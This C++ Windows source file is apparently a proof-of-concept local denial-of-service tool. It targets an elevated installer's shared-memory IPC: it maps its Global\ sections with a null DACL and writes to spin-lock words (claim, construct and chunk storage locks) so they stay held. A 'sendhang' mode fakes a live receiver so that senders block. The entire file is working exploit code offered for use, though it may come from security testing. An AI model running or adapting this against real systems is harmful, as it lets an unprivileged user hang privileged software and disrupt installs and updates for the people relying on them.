// Hostile local user: holds a spin-lock word of the installer's IPC shared
// memory forever (writes 1, which names no process and is never taken over).
//   ipc_lock_holder claim <channel>        ring claim_lock (offset 12) = 1
//   ipc_lock_holder construct <channel>    ring constructed (8) = 0, construct_lock (4) = 1
//   ipc_lock_holder chunk <class>          chunk storage lock (offset 36) = 1
//   ipc_lock_holder release <channel>      clears claim_lock/construct_lock again
// Global namespace (the elevated installer's). Holds the mapping for <seconds> (argv[3], default 600).
#include <windows.h>
#include <cstdio>
#include <cstdint>
#include <cstdlib>
#include <string>

static HANDLE Map(const std::wstring& name, uint64_t size) {
  SECURITY_DESCRIPTOR sd;
  InitializeSecurityDescriptor(&sd, SECURITY_DESCRIPTOR_REVISION);
  SetSecurityDescriptorDacl(&sd, TRUE, nullptr, FALSE);
  SECURITY_ATTRIBUTES sa{sizeof(sa), &sd, FALSE};
  return CreateFileMappingW(INVALID_HANDLE_VALUE, &sa, PAGE_READWRITE, DWORD(size >> 32), DWORD(size), name.c_str());
}

int wmain(int argc, wchar_t** argv) {
  if (argc < 3) return 2;
  std::wstring mode = argv[1];
  DWORD seconds = argc > 3 ? _wtoi(argv[3]) : 600;
  std::wstring name;
  uint64_t size;
  if (mode == L"sendhang") {
    // The addressee (argv[2], e.g. AppStore) looks alive: its inited mark
    // and one receiver bit in its ring; chunk class 1024 (messages of 65 to
    // 1016 bytes) has its storage lock held.
    CreateMutexW(nullptr, FALSE, (L"Global\\zephris_ipc_inited_" + std::wstring(argv[2])).c_str());
    HANDLE ring = Map(L"Global\\__IPC_SHM____QU_CONN__64__8__" + std::wstring(argv[2]), 0x6100);
    auto* r = static_cast<uint8_t*>(MapViewOfFile(ring, FILE_MAP_ALL_ACCESS, 0, 0, 0));
    if (!r) { std::printf("ring view failed\n"); return 1; }
    r[8] = 1;                                   // constructed
    *reinterpret_cast<volatile uint32_t*>(r) = 1;  // one receiver (bit 0), never reading
    name = L"Global\\__IPC_SHM____CHUNK_INFO__1024";
    size = 32 * 1024 + 40;
    mode = L"chunk";
  } else if (mode == L"chunk") {
    uint64_t cls = _wtoi64(argv[2]);
    name = L"Global\\__IPC_SHM____CHUNK_INFO__" + std::wstring(argv[2]);
    size = 32 * cls + 40;
  } else {
    name = L"Global\\__IPC_SHM____QU_CONN__64__8__" + std::wstring(argv[2]);
    size = 0x6100;
  }
  HANDLE m = Map(name, size);
  if (!m) { std::printf("map failed %lu\n", GetLastError()); return 1; }
  std::printf("mapping %ls %s\n", name.c_str(), GetLastError() == ERROR_ALREADY_EXISTS ? "existed" : "created");
  auto* p = static_cast<uint8_t*>(MapViewOfFile(m, FILE_MAP_ALL_ACCESS, 0, 0, 0));
  if (!p) { std::printf("view failed %lu\n", GetLastError()); return 1; }
  auto word = [&](size_t off) { return reinterpret_cast<volatile uint32_t*>(p + off); };
  if (mode == L"claim") *word(12) = 1;
  else if (mode == L"construct") { p[8] = 0; *word(4) = 1; }
  else if (mode == L"chunk") *word(36) = 1;
  else if (mode == L"release") { *word(12) = 0; *word(4) = 0; }
  std::printf("lock word set (%ls); holding %lu s\n", mode.c_str(), seconds);
  std::fflush(stdout);
  Sleep(seconds * 1000);
  return 0;
}
